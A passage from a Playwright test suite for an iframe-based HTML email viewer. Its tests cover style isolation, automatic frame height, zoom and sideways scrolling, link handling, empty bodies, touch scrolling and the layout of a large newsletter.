    expect(watch.requests.filter((u) => u.startsWith(PICTURES))).toEqual([])
  })

  test('a whole page keeps its own style rules inside the frame only', async ({ page, server }) => {
    await openHarness(page, server.url)
    // The last rule tries to hide the page and to force scroll bars with `!important`. The frame's
    // own style has to win against just these, while the colours and the padding must come
    // through.
    const html = `<!DOCTYPE html><html lang="en"><head><meta charset="utf-8"><title>News</title><style>p{color:rgb(200,0,0)} body{background:rgb(244,244,244)} .card{padding:20px} html,body{display:none!important;overflow:scroll!important}</style></head><body style="margin:0"><div class="card"><p>inside</p></div></body></html>`
    await show(page, html)
    const inside = page.frameLocator(FRAME)
    await expect(inside.locator('p')).toHaveCSS('color', 'rgb(200, 0, 0)')
    // A body that hides itself still shows, and the frame gets no scroll bars of its own.
    await expect(inside.locator('p')).toBeVisible()
    // A hidden or collapsed body would leave the frame with next to no height, even if a check on
    // the paragraph's style passed.
    expect((await page.locator(FRAME).boundingBox())!.height).toBeGreaterThan(20)
    await expect(inside.locator('html')).toHaveCSS('overflow', 'hidden')
    await expect(inside.locator('body')).toHaveCSS('background-color', 'rgb(244, 244, 244)')
    await expect(inside.locator('.card')).toHaveCSS('padding-top', '20px')
    // `#after` is a paragraph too. It would turn rgb(200, 0, 0) if the mail's `p` rule reached the
    // page around the frame.
    await expect(page.locator('#after')).toHaveCSS('color', 'rgb(10, 20, 30)')
    expect(await inside.locator('html').getAttribute('lang')).toBe('en')
  })

  test('the frame is as high as its content, and grows when pictures arrive later', async ({ page, server }) => {
    // The delay is long enough to act while the picture is still on its way, and well below the 5
    // seconds granted for the final height.
    const watch = await openHarness(page, server.url, { pictureDelayMs: 1500 })
    await show(page, '<p style="margin:0;height:100px">a</p>')
    await expect.poll(async () => (await page.locator(FRAME).boundingBox())?.height).toBe(100)
    // The picture has no size of its own until it comes: 40×30, shown 300 wide → 225 high.
    await show(page, `<p style="margin:0;height:100px"><a class="early" href="https://example.com/early">a</a></p><img src="${PICTURES}late.png" style="display:block;width:300px">`)
    await page.locator('[data-action="show-pictures"]').click()
    // The button gives the frame a document that carries the picture's address. Waiting for that
    // element makes sure that the click below lands in the new document and not in the one it
    // replaces.
    await page.waitForFunction((sel) => document.querySelector<HTMLIFrameElement>(sel)?.contentDocument?.querySelector('img[src*="late.png"]') != null, FRAME)
    // The new text is handled before its picture has come.
    await page.frameLocator(FRAME).locator('.early').click()
    expect(await harnessLinks(page)).toEqual(['https://example.com/early'])
    // Shows that the click above was handled while the picture was still pending. Had the links
    // been wired up on the load event, the click would have come too early.
    expect(await page.locator(FRAME).evaluate((f: HTMLIFrameElement) => f.contentDocument!.readyState)).not.toBe('complete')
    expect(watch.popups).toEqual([])
    // 100 for the paragraph plus 225 for the picture, which is 300 wide at a ratio of 40 to 30.
    await expect.poll(async () => (await page.locator(FRAME).boundingBox())?.height, { timeout: 5000 }).toBe(325)
    // The text below follows the frame: nothing overlaps, nothing is cut.
    const frameBox = (await page.locator(FRAME).boundingBox())!
    // The holder is exactly as high as the frame, so no strip of line spacing is left under it.
    expect((await page.locator('.safe-html').boundingBox())!.height).toBe(frameBox.height)
    expect((await page.locator('#after').boundingBox())!.y).toBeGreaterThanOrEqual(frameBox.y + frameBox.height)
    expect(await page.locator(FRAME).evaluate((f: HTMLIFrameElement) => f.contentDocument!.documentElement.scrollHeight <= f.clientHeight)).toBe(true)
  })

  // Templates whose height follows the frame's: sized by what they hold, and they stay that size.
  const FOLLOWING: [string, string, number][] = [
    ['html and body at 100%', '<!DOCTYPE html><html><head><style>html,body{height:100%;margin:0}</style></head><body><div style="height:100%;background:#eee"><p style="margin:0;height:300px">x</p></div></body></html>', 300],
    ['a 100vh wrapper', '<div style="height:100vh;background:#eee"><p style="margin:0;height:250px">x</p></div>', 250],
    ['a 100vh minimum', '<!DOCTYPE html><html><head><style>.wrap{min-height:100vh;padding:10px 0;box-sizing:border-box}</style></head><body><div class="wrap"><p style="margin:0;height:200px">x</p></div></body></html>', 220],
    ['a body that clips at 100%', '<style>html,body{height:100%;overflow:hidden;margin:0}</style><p style="margin:0;height:320px">x</p><p style="margin:0;height:30px">end</p>', 350],
    ['a 100vh minimum on the body itself', '<style>body{min-height:100vh;margin:0}</style><p style="margin:0;height:180px">x</p>', 180],
  ]
  // These templates take their height from the frame while the frame takes its height from them,
  // which can go round in circles. The third value of each entry is the height of the content
  // alone: 200 plus twice 10 of padding gives 220, and the two paragraphs of 320 and 30 give 350
  // although the body clips.
  test('a template whose height follows the frame is as high as its content, and stays so', async ({ page, server }) => {
    await openHarness(page, server.url)
    for (const [name, html, want] of FOLLOWING) {
      await show(page, html)
      // While the frame has no box the value is -1, which equals none of the wanted heights, so
      // the poll goes on instead of throwing.
      await expect.poll(async () => Math.round((await page.locator(FRAME).boundingBox())?.height ?? -1), { message: name }).toBe(want)
      // A frame that feeds its own height back would pass through the right value and keep
      // growing. The pause followed by a second measurement catches that.
      await page.waitForTimeout(700)
      expect(Math.round((await page.locator(FRAME).boundingBox())!.height), `${name}, later`).toBe(want)
      // Everything it holds is inside the frame.
      const bottom = await page.frameLocator(FRAME).locator('p').last().evaluate((p) => p.getBoundingClientRect().bottom)
      // Measured inside the frame, whose viewport starts at 0, so the bottom of the last paragraph
      // can be compared directly with the wanted height.
      expect(bottom, name).toBeLessThanOrEqual(want + 0.5)
    }
    // Zoomed the same way: half the height.
    await show(page, FOLLOWING[0][1], { zoom: 0.5 })
    // The template holding 300 px of content, at half size.
    await expect.poll(async () => Math.round((await page.locator(FRAME).boundingBox())?.height ?? -1)).toBe(150)
  })

  test('zoom scales the body; a body wider than the screen scrolls sideways in its holder only', async ({ page, server }) => {
    await openHarness(page, server.url)
    const wide = '<table width="600" style="height:400px" cellspacing="0" cellpadding="0"><tr><td>wide</td></tr></table>'
    await show(page, wide)
    const holder = page.locator('.safe-html')
    await expect.poll(async () => (await page.locator(FRAME).boundingBox())?.width).toBe(600)
    expect((await page.locator(FRAME).boundingBox())!.height).toBe(400)
    // The holder is as wide as the 390 px screen and has 600 px to show, so it is the one that
    // scrolls.
    expect(await holder.evaluate((el) => [el.clientWidth, el.scrollWidth])).toEqual([390, 600])
    // The page itself never scrolls sideways.
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBe(390)
    await holder.evaluate((el) => (el.scrollLeft = 200))
    // Reads the value back because a browser clamps it to the possible range, here 600 - 390 =
    // 210. An element that could not scroll would report 0.
    expect(await holder.evaluate((el) => el.scrollLeft)).toBe(200)

    // Changes the zoom without a new text, so the component has to measure the document it already
    // shows. The height follows later, hence the poll.
    await page.evaluate(() => (window as unknown as { harness: Harness }).harness.zoom(0.5))
    await expect.poll(async () => (await page.locator(FRAME).boundingBox())?.height).toBe(200)
    // At half size the table is 300 px wide, less than the screen. The frame then keeps the full
    // 390 of its holder rather than shrinking to the table.
    expect((await page.locator(FRAME).boundingBox())!.width).toBe(390)
    expect(await holder.evaluate((el) => el.scrollWidth)).toBe(390)
    expect(await page.frameLocator(FRAME).locator('table').evaluate((t) => t.getBoundingClientRect().width)).toBe(300)

    await page.evaluate(() => (window as unknown as { harness: Harness }).harness.zoom(1.5))
    await expect.poll(async () => (await page.locator(FRAME).boundingBox())?.height).toBe(600)
    // 600 px at 1.5 gives 900, so the frame grows beyond the screen again.
    expect((await page.locator(FRAME).boundingBox())!.width).toBe(900)

    // In the page, zoom scales the text the same way.
    await show(page, '<div id="box" style="width:200px;height:100px">x</div>', { inline: true, zoom: 0.5 })
    expect(await page.locator('#user-content-box').evaluate((el) => el.getBoundingClientRect().height)).toBe(50)
  })

  test('a place in the body is reached inside it; other links go to the holder; no popup, no move', async ({ page, server }) => {
    const watch = await openHarness(page, server.url)
    // Four kinds of link: to a place in the text, to another window, to a hash that names no place
    // in the text but a route of the app, and one without an address. The spacer puts the target
    // far below the first screen.
    const html = `<p><a class="to-end" href="#end">to the end</a> <a class="blank" target="_blank" href="https://example.com/b">b</a> <a class="hash" href="#/pages/email/email">app</a> <a class="none">none</a></p><div style="height:3000px"></div><p><a name="end">end</a></p>`
    await show(page, html)
    const inside = page.frameLocator(FRAME)
    await inside.locator('.to-end').click()
    // The name was prefixed by the cleaning while the link says `#end`, so reaching it shows that
    // the prefix is taken into account when the place is looked up.
    await expect(inside.locator('a[name="user-content-end"]')).toBeInViewport()
    // The frame is as high as its content and has nothing to scroll itself, so it is the page
    // around it that has to move.
    expect(await page.evaluate(() => window.scrollY)).toBeGreaterThan(2000)
    await inside.locator('.blank').click()
    await inside.locator('.hash').click()
    await inside.locator('.none').click()
    // Two entries for four taps: the jump inside the text is not handed over, and neither is the
    // link without an address.
    expect(await harnessLinks(page)).toEqual(['https://example.com/b', '#/pages/email/email'])
    expect(watch.popups).toEqual([])
    expect(watch.navigations).toEqual([])
    expect(new URL(page.url()).hash).toBe('')
  })

  test('empty text shows no frame', async ({ page, server }) => {
    await openHarness(page, server.url)
    // Starts from a shown frame, so the loop checks that a blank text removes it and not just that
    // none was created.
    await show(page, '<p>x</p>')
    await expect(page.locator(FRAME)).toHaveCount(1)
    for (const empty of ['', '   ']) {
      await page.evaluate((t) => (window as unknown as { harness: Harness }).harness.show(t), empty)
      await expect(page.locator(FRAME)).toHaveCount(0)
    }
  })

  test('a finger scrolls the page over the frame', async ({ page, server }) => {
    await openHarness(page, server.url)
    await show(page, `<div style="height:3000px;background:linear-gradient(#fff,#ccc)">tall</div>`)
    await touch(page, line({ x: 200, y: 600 }, { x: 200, y: 200 }, 12))
    // The finger moves 400 px upwards. A little of that is spent before the browser takes the
    // gesture for a scroll, so the check asks for more than 300 and not for the full distance.
    await expect.poll(() => page.evaluate(() => window.scrollY)).toBeGreaterThan(300)
  })

  test('a 60 KB newsletter is measured before it is seen', async ({ page, server }) => {
    await openHarness(page, server.url)
    const story = (i: number) =>
      `<tr><td style="padding:16px 24px;border-bottom:1px solid #eee"><img src="${PICTURES}n${i}.png" width="120" height="90" style="float:left;margin-right:12px" alt="">` +
      `<h2 style="font:bold 18px Georgia,serif;margin:0 0 8px">Story ${i}: buyers ask for solar lamps</h2>` +
      `<p style="font-size:14px;line-height:1.6;color:#333">${'Verified buyers posted requests this week for lamps, boards and kitchenware. '.repeat(5)}<a href="https://news.example/s/${i}">Read more</a></p></td></tr>`
    let rows = ''
    // Adds whole stories until the rows pass 60,000 characters, so the markup stays well formed
    // and ends up slightly longer than the limit.
    for (let i = 0; rows.length < 60_000; i++) rows += story(i)
    const html = `<!DOCTYPE html><html><head><style>body{margin:0;background:#f4f4f4}</style></head><body><table width="640" align="center" cellpadding="0" cellspacing="0" style="background:#fff">${rows}</table></body></html>`
    expect(html.length).toBeGreaterThan(60_000)
    // Every frame from the moment it is asked for: the frame is never seen at a height other than its last.
    await page.evaluate(() => {
      const w = window as unknown as { samples: [string, number][]; longTasks: number[] }
      w.samples = []
      w.longTasks = []
      new PerformanceObserver((list) => list.getEntries().forEach((e) => w.longTasks.push(e.duration))).observe({ type: 'longtask' })
      const sample = () => {
        const f = document.querySelector<HTMLIFrameElement>('iframe')
        if (f) w.samples.push([f.style.visibility, f.getBoundingClientRect().height])
        // Frames without an iframe add no sample but keep the loop going, so the count starts when
        // the iframe appears and the sampling ends by itself after 200.
        if (w.samples.length < 200) requestAnimationFrame(sample)
      }
      requestAnimationFrame(sample)
    })
    const started = Date.now()
    await show(page, html, { zoom: 0.6 })
    const took = Date.now() - started
    await page.waitForTimeout(300)
    const { samples, longTasks } = await page.evaluate(() => {
      const w = window as unknown as { samples: [string, number][]; longTasks: number[] }
      return { samples: w.samples, longTasks: w.longTasks }
    })
    // Heights taken while the frame is still hidden are dropped, since the reader cannot see them.
    // What remains runs from the first visible height to the last; with a last height of 4000, the
    // first would have to be above 3600.
    const seen = samples.filter(([v]) => v === 'visible').map(([, h]) => h)
    expect(seen.length).toBeGreaterThan(0)
    // Measured before it is shown: never seen at the frame's default height, and never shrinking.
    expect(seen[0]).toBeGreaterThan(0.9 * seen[seen.length - 1])
    // Growth is allowed, as pictures or fonts may settle late, but a step back would be seen as a
    // jump of the page.
    expect(seen.every((h, i) => i === 0 || h >= seen[i - 1])).toBe(true)
    // Guards the comparisons above, which a frame stuck at one small height would also pass.
    expect(seen[seen.length - 1]).toBeGreaterThan(3000)
    // Figures only: speed is measured by the benchmark, not judged here.
    console.log(`newsletter: ${html.length} chars shown in ${took} ms, longest task ${Math.max(0, ...longTasks)} ms, height ${seen[0]}`)
  })
})
